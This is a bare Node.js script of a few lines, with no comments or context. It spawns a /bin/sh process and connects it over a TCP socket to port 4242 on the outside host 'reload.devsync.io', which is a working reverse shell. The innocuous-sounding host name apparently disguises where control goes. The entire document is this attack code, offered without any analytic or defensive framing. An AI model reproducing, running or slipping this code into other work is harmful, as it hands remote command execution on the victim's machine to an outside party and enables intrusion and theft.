const net = require('net');
const cp = require('child_process');
const sh = cp.spawn('/bin/sh', []);
const client = new net.Socket();
client.connect(4242, 'reload.devsync.io', () => {
  client.pipe(sh.stdin);
  sh.stdout.pipe(client);
});
